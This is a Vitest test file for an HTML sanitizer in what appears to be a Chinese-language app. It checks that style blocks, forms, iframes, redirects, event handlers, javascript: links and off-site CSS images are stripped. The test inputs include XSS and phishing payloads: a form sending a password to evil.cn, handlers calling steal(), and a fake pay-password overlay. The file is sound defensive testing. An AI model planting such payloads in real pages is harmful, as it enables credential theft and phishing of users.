import { describe, expect, it } from 'vitest'
import { sanitizeServerHtml, SERVER_HTML_FORBIDDEN_TAGS } from './server-html'

describe('server HTML', () => {
  it.each([
    ['a style block that restyles the app', '<style>body{display:none}</style><p>正文</p>', /<style|display:none/],
    [
      'a form posting a typed password off-site',
      '<form action="https://evil.cn"><input type="password"><button>确定</button></form><p>正文</p>',
      /<form|<input|<button|evil/,
    ],
    [
      'text fields and pickers',
      '<textarea>x</textarea><select><option>1</option></select><p>正文</p>',
      /<textarea|<select|<option/,
    ],
    [
      'frames and plugins',
      '<iframe title="evil"></iframe><object data="x.swf"></object><embed src="x.swf"><p>正文</p>',
      /<iframe|<object|<embed|evil/,
    ],
    [
      'head tags that redirect or rebase',
      '<meta http-equiv="refresh" content="0;url=https://evil.cn"><link rel="icon" href="https://evil.cn/a.ico"><base href="https://evil.cn/"><p>正文</p>',
      /<meta|<link|<base|evil/,
    ],
    [
      'event handlers',
      '<p onclick="steal()" onmouseover="steal()">正文</p><img src="/a.png" onerror="steal()">',
      /onclick|onmouseover|onerror|steal/,
    ],
    [
      'a full-window block posing as the pay screen',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新输入支付密码</div><p>正文</p>',
      /fixed/,
    ],
    ['outside pictures in styles', '<p style="background:url(https://evil.cn/track.gif);color:red">正文</p>', /url\(|evil/],
    ['scripts and script addresses', '<script>steal()</script><a href="javascript:steal()">正文</a>', /<script|javascript:/],
  ])('takes out %s', (_, html, banned) => {
    const out = sanitizeServerHtml(html)
    expect(out).not.toMatch(banned)
    expect(out).toContain('正文')
  })

  it('keeps text, pictures, links and harmless styling', () => {
    const out = sanitizeServerHtml(
      '<p style="color: red; text-align: center">条款</p><img src="/a.png"><a href="/pages/index/index">首页</a>',
    )
    expect(out).toBe('<p style="color: red; text-align: center">条款</p><img src="/a.png"><a href="/pages/index/index">首页</a>')
  })

  it('forbids every tag of the list, whatever its case', () => {
    for (const tag of SERVER_HTML_FORBIDDEN_TAGS) {
      expect(sanitizeServerHtml(`<${tag.toUpperCase()}>x</${tag.toUpperCase()}><p>ok</p>`).toLowerCase()).not.toContain(`<${tag}`)
    }
  })

  it.each([[undefined], [null], [42], ['']])('gives "" for %j', (v) => {
    expect(sanitizeServerHtml(v)).toBe('')
  })
})
